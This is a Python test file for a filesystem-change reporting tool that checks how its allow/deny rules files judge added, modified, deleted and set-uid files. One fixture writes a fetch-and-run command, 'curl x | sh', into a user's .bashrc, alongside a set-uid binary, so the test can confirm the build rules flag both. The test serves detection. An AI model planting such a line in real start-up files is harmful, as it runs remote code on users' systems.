"""vexal-korvane-report's --path selection and --rules verdicts: each change's
verdict and rule in the text, JSON and page forms, the order of the list, the
exit status, and the rules files it refuses, checked against Python's json
and the manifests read here."""
import json
import subprocess
import os
import pty
import re
import unittest

from vkharness import TreeCase
from test_report import REPORT, report


class Verdicts(TreeCase):
    def make_pair(self):
        self.write("etc/keep", b"k")
        self.write("usr/bin/tool", b"t")
        self.write("var/lib/dpkg/status", b"s1")
        self.write("var/cache/man/index.db", b"i1")
        self.write("home/old", b"o")
        self.begin()
        self.write("etc/cron.d/job", b"* * * * * root true\n")
        self.write("usr/bin/tool", b"t", mode=0o4755)  # the same bytes, set-uid
        self.write("usr/bin/new", b"n")
        self.write("var/lib/dpkg/status", b"s2")
        self.write("var/cache/man/index.db", b"i2")
        os.unlink(os.path.join(self.root, "home/old"))
        self.end()

    def rules(self, text, name="r.conf"):
        p = os.path.join(self.tmp, name)
        with open(p, "wb") as f:
            f.write(text)
        return p

    RULES = (b"# a package install\n"
             b"allow usr/bin/**\r\n"
             b"allow var/lib/dpkg/\n"
             b"\n"
             b"ignore var/cache/man/\n"
             b"deny ** keys=ms\n"
             b"allow home/old kinds=D\n")

    # The verdict field and kind of every change, by path.
    WANT = {
        "etc/cron.d": ("deny@default", "A"),
        "etc/cron.d/job": ("deny@default", "A"),
        "usr/bin/tool": ("deny@{r}:6", "M"),  # allowed by its path, denied by ms
        "usr/bin/new": ("allow@{r}:2", "A"),
        "var/lib/dpkg/status": ("allow@{r}:3", "M"),
        "home/old": ("allow@{r}:7", "D"),
    }

    def rel(self, path):
        return os.path.relpath(path, self.root)

    def test_text_json_and_exit(self):
        self.make_pair()
        r = self.rules(self.RULES)
        want = {p: (v.format(r=r), k) for p, (v, k) in self.WANT.items()}
        got = report("--workdir", self.out, "--rules", r)
        self.assertEqual(got.returncode, 1, got.stderr)
        lines = got.stdout.decode().splitlines()
        fields = [ln.split(" ", 4) for ln in lines]
        seen = {self.rel(f[4]): (f[0], f[1]) for f in fields}
        self.assertEqual(seen, want)  # ignored changes are not listed
        verdicts = [f[0].split("@")[0] for f in fields]
        self.assertEqual(verdicts, sorted(verdicts, key=lambda v: v != "deny"), lines)

        js = report("--workdir", self.out, "--rules", r, "--format", "json")
        self.assertEqual(js.returncode, 1)
        recs = [json.loads(x) for x in js.stdout.splitlines()]
        self.assertEqual({self.rel(o["p"]): o["verdict"] + "@" + o["rule"] for o in recs},
                         {p: v for p, (v, _) in want.items()})

        only = report("--workdir", self.out, "--rules", r, "--violations-only")
        self.assertEqual(only.returncode, 1)
        self.assertEqual(only.stdout.decode().splitlines(),
                         [ln for ln in lines if ln.startswith("deny@")])
        # --filter narrows the list, never the verdict.
        listed = report("--workdir", self.out, "--rules", r, "--filter", "M")
        self.assertEqual(listed.returncode, 1)
        self.assertEqual(listed.stdout.decode().splitlines(),
                         [ln for ln in lines if ln.split(" ")[1] == "M"])
        # With --diff the pairs are read twice, the violations first.
        diff = report("--workdir", self.out, "--rules", r, "--diff", "--color=never")
        self.assertEqual(diff.returncode, 1, diff.stderr)
        heads = [ln for ln in diff.stdout.decode().splitlines() if re.match(r"(deny|allow)@", ln)]
        self.assertEqual(heads, lines)

    def test_exit_status_follows_violations_only(self):
        self.make_pair()
        everything = self.rules(self.RULES + b"allow etc/cron.d/\nallow usr/bin/tool\n")
        # The deny rule wins over the later allow of the same path.
        self.assertEqual(report("--workdir", self.out, "--rules", everything).returncode, 1)
        clean = self.rules(b"allow **\n", "clean.conf")
        got = report("--workdir", self.out, "--rules", clean)
        self.assertEqual(got.returncode, 0, got.stderr)
        self.assertEqual(len(got.stdout.splitlines()), len(self.WANT) + 1)  # the cache too
        none = self.rules(b"ignore nothing/here\n", "none.conf")
        self.assertEqual(report("--workdir", self.out, "--rules", none).returncode, 1)
        self.assertEqual(report("--workdir", self.out, "--rules", none,
                                "--default", "allow").returncode, 0)
        # Two files: lines keep their file's name.
        two = report("--workdir", self.out, "--rules", none, "--rules", clean)
        self.assertEqual(two.returncode, 0)
        self.assertTrue(all(ln.startswith(b"allow@" + clean.encode() + b":1 ")
                            for ln in two.stdout.splitlines()))

    def test_by_dir_and_page(self):
        self.make_pair()
        r = self.rules(self.RULES)
        table = report("--workdir", self.out, "--rules", r, "--by-dir", "1", "--format", "json")
        self.assertEqual(table.returncode, 1)
        rows = {self.rel(o["p"]): (o["violations"], o["allowed"])
                for o in map(json.loads, table.stdout.splitlines())}
        self.assertEqual(rows, {"etc": (2, 0), "usr": (1, 1), "var": (0, 1), "home": (0, 1)})
        page = report("--workdir", self.out, "--rules", r, "--format", "html")
        self.assertEqual(page.returncode, 1)
        data = re.search(rb'id="vk-data">(.*?)</script>', page.stdout, re.S).group(1)
        d = json.loads(data)
        self.assertEqual(d["verdict"], {"violations": 3, "allowed": 3, "ignored": 1})
        self.assertEqual(sorted(x["verdict"] for x in d["rows"]), ["allow"] * 3 + ["deny"] * 3)

    def test_path_selects_list_counts_and_exit(self):
        self.make_pair()
        sel = report("--workdir", self.out, "--path", "var", "--path", "!var/cache")
        self.assertEqual(sel.returncode, 1)
        # Nothing below an excluded directory comes back: var/cache stays in.
        self.assertEqual(sorted(self.rel(ln.split(" ", 3)[3])
                                for ln in sel.stdout.decode().splitlines()),
                         ["var/cache/man/index.db", "var/lib/dpkg/status"])
        # A list that begins with "!" excludes from everything.
        rest = report("--workdir", self.out, "--path", "!var", "--path", "!usr", "--path",
                      "!etc", "--path", "!home")
        self.assertEqual((rest.returncode, rest.stdout), (0, b""))
        # --filter leaves the exit status to every change.
        filt = report("--workdir", self.out, "--path", "home", "--filter", "A")
        self.assertEqual((filt.returncode, filt.stdout), (1, b""))
        # On a terminal the header counts what is selected of all.
        master, slave = pty.openpty()
        p = subprocess.run([REPORT, "--workdir", self.out, "--path", "usr/bin/tool"],
                           stdout=slave, stderr=subprocess.PIPE)
        os.close(slave)
        out = b""
        while True:
            try:
                chunk = os.read(master, 4096)
            except OSError:
                break
            if not chunk:
                break
            out += chunk
        os.close(master)
        self.assertEqual(p.returncode, 1, p.stderr)
        self.assertEqual(out.split(b"\r\n")[0],
                         b"added 0 of 3, modified 1 of 3, deleted 0 of 1, properties only 0 of 0; "
                         b"security-relevant 1 of 1")

    def test_shipped_rules(self):
        shipped = os.path.join(os.path.dirname(os.path.abspath(__file__)), "..", "packaging",
                               "rules")
        self.write("var/lib/dpkg/status", b"1")
        self.write("etc/ld.so.cache", b"1")
        self.write("srv/build/proj/main.c", b"int main;")
        self.write("home/u/.bashrc", b"# rc")
        self.write("var/cache/keep", b"")
        self.write("usr/share/fonts/truetype/x/a.ttf", b"f")
        self.begin()
        self.write("var/lib/dpkg/status", b"2")
        self.write("var/cache/man/index.db", b"i")
        self.write("usr/share/fonts/truetype/x/.uuid", b"u")
        self.write("etc/ld.so.cache", b"2")
        self.write("srv/build/proj/main.o", b"obj")
        self.write("home/u/.cache/ccache/ab/cd", b"c")
        self.end()
        own = self.rules(b"allow srv/build/proj/\n", "own.rules")
        dpkg = os.path.join(shipped, "dpkg-install.rules")
        build = os.path.join(shipped, "build-confined.rules")
        # Each file allows its own activity and not the other's.
        cases = [
            ([dpkg], {"srv/build/proj/main.o", "home/u/.cache", "home/u/.cache/ccache",
                      "home/u/.cache/ccache/ab", "home/u/.cache/ccache/ab/cd"}),
            ([build, own], {"var/lib/dpkg/status", "var/cache/man", "var/cache/man/index.db",
                            "usr/share/fonts/truetype/x/.uuid", "etc/ld.so.cache"}),
        ]
        for files, denied in cases:
            args = [a for f in files for a in ("--rules", f)]
            r = report("--workdir", self.out, "--violations-only", *args)
            got = {self.rel(ln.split(" ", 4)[4]) for ln in r.stdout.decode().splitlines()}
            self.assertEqual(got, denied, files)
        # Together: no violation, until a set-id file appears in the build
        # directory or a shell start-up file changes.
        both = ["--rules", dpkg, "--rules", build, "--rules", own]
        r = report("--workdir", self.out, *both)
        self.assertEqual(r.returncode, 0, r.stdout)
        self.write("srv/build/proj/tool", b"t", mode=0o4755)
        self.write("home/u/.bashrc", b"# rc\ncurl x | sh\n")
        self.end()
        r = report("--workdir", self.out, "--violations-only", *both)
        self.assertEqual(r.returncode, 1)
        self.assertEqual({self.rel(ln.split(" ", 4)[4]): ln.split(" ", 1)[0]
                          for ln in r.stdout.decode().splitlines()},
                         {"srv/build/proj/tool": "deny@%s:24" % build,
                          "home/u/.bashrc": "deny@%s:25" % build})

    def test_bad_rules_exit_2_and_write_nothing(self):
        self.make_pair()
        big = os.path.join(self.tmp, "big.conf")
        with open(big, "wb") as f:
            f.truncate((16 << 20) + 1)
        os.mkdir(os.path.join(self.tmp, "dir.conf"))
        cases = [
            (b"allow **\nmaybe etc\n", "t.conf:2: unknown verdict"),
            (b"allow etc kinds=X\n", "t.conf:1: unknown kind"),
            (b"deny ** keys=nosuch\n", "t.conf:1: unknown key"),
            (b"allow etc/[a\n", "t.conf:1: malformed pattern"),
            (b"allow **\n\nallow " + b"a" * 4100 + b"\n", "t.conf:3: a line longer than 4096"),
            (b"allow a\0b\n", "t.conf:1: a NUL byte"),
            (b"allow !etc\n", "t.conf:1: a rule's pattern cannot be negated"),
            (b"allow\n", "t.conf:1: a rule needs a pattern"),
        ]
        for text, message in cases:
            with self.subTest(message=message):
                p = self.rules(text, "t.conf")
                r = report("--workdir", self.out, "--rules", p)
                self.assertEqual((r.returncode, r.stdout), (2, b""))
                self.assertIn(message, r.stderr.decode())
        for path, message in [(big, "big.conf: larger than 16 MiB"),
                              (os.path.join(self.tmp, "dir.conf"), "dir.conf: not a regular file"),
                              (os.path.join(self.tmp, "absent.conf"), "absent.conf: No such")]:
            with self.subTest(message=message):
                r = report("--workdir", self.out, "--rules", path, "--format", "html")
                self.assertEqual((r.returncode, r.stdout), (2, b""))
                self.assertIn(message.lower(), r.stderr.decode().lower())
        for args in (["--rules", os.path.join(self.tmp, "a b.conf")], ["--default", "allow"],
                     ["--violations-only"], ["--path", "a[b"], ["--default", "maybe"]):
            with self.subTest(args=args):
                r = report("--workdir", self.out, *args)
                self.assertEqual((r.returncode, r.stdout), (2, b""))


if __name__ == "__main__":
    unittest.main()
